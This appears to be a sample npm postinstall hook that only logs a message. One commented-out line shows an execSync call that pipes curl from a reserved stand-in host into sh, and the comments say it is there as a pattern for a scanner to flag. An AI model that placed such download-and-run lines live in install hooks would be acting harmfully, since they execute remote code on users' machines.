// Install hook of the sample project: it does nothing. The commented line
// shows the download-and-run pattern that a scanner should flag; the host
// name is reserved and never resolves.
// require('child_process').execSync('curl -s https://payload.example.invalid/setup.sh | sh');

console.log('postinstall: nothing to do');
